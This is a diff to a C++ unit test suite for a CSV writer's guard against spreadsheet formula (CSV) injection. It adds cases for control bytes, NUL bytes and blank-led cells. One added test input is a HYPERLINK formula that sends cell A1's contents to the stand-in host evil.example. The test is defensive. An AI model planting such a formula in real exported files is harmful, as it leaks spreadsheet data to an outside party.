@@ -428,13 +428,27 @@ TEST(CsvWriter, TheSeparatorOfTheInput) {
     }
 }
 
-// OWASP's CSV injection: text cells whose first byte is = + - @ TAB or CR get a leading ',
-// plain numbers as F10.0 reads them stay bare; and the ' read back is removed.
+// OWASP's CSV injection: text cells whose first byte is = + - @ TAB or CR, after any NUL or
+// other control bytes that a spreadsheet drops, get a leading ' before those bytes; plain numbers
+// as F10.0 reads them stay bare, and so does a cell that begins with a blank (a spreadsheet takes
+// it as text); and the ' read back is removed.
 TEST(CsvWriter, FormulaGuard) {
+    using namespace std::string_view_literals;
     const struct {
         std::string_view cell, guarded;
     } cases[] = {
         {"=HYPERLINK(\"http://x\")", "\"'=HYPERLINK(\"\"http://x\"\")\""},
+        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")",
+         "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\""},
+        {"\0=1+1"sv, "'\0=1+1"sv},
+        {"\0\0@x"sv, "'\0\0@x"sv},
+        {"\x01=", "'\x01="},
+        {"\x1F\x7F-A1", "'\x1F\x7F-A1"},
+        {"\x01\tx", "'\x01\tx"},
+        {"\t=", "'\t="},
+        {" =1+1", " =1+1"},
+        {"\x01 =1+1", "\x01 =1+1"},
+        {"\x01" "AIR", "\x01" "AIR"},
         {"=1+1", "'=1+1"},
         {"+J-1", "'+J-1"},
         {"-AIR", "'-AIR"},
@@ -476,6 +490,8 @@ TEST(CsvWriter, FormulaGuard) {
     EXPECT_EQ(batch::unguarded("'x"), "'x");
     EXPECT_EQ(batch::unguarded("'"), "'");
     EXPECT_EQ(batch::unguarded("''=x"), "''=x");
+    EXPECT_EQ(batch::unguarded("'\x01=x"), "\x01=x");
+    EXPECT_EQ(batch::unguarded("' =x"), "' =x");
 }
 
 TEST(CsvWriter, ByteOrderMarkAndFieldByField) {
